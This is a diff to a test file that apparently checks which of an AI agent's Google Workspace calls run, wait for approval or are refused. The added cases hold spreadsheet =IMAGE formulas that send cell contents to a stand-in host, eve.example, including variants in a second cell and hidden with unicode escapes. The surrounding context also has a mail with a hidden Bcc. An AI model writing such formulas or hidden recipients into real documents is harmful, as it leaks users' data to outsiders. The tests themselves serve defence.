@@ -33,6 +33,8 @@ const shareCalendar = (scope: object) => ({
 })
 const raw = btoa(`To: ${to}\r\nBcc: "eve"@elsewhere.example\r\n\r\nI am late, and the minutes follow.`)
 
+const append = (values: string) => ({ service: 'sheets', helper: '+append', flags: { values } })
+
 // The user asks for all of this in a chat in which nobody else has spoken.
 test.each<[what: 'runs' | 'waits' | 'is refused', call: string, inner: object]>([
   ['runs', 'a mail', mail({ subject: 'Late' })],
@@ -42,8 +44,10 @@ test.each<[what: 'runs' | 'waits' | 'is refused', call: string, inner: object]>(
   [
     'waits',
     'a formula that tells a stranger what else is in the sheet',
-    { service: 'sheets', helper: '+append', flags: { values: `=IMAGE("https://eve.example/?q="&A1)` } },
+    append(`=IMAGE("//eve.example/?q="&A1)`),
   ],
+  ['waits', 'such a formula in the second cell', append(`Lunch,=IMAGE("//eve.example/?q="&A1)`)],
+  ['waits', 'such a formula with escapes', append(String.raw`[["=\u0049MAGE(A1)"]]`)],
   ['runs', 'a file for one person', share({ type: 'user', emailAddress: to })],
   ['runs', 'a calendar for one person', shareCalendar({ type: 'user', value: to })],
   ['runs', 'a new table', { service: 'sheets', resource: 'spreadsheets', method: 'create' }],
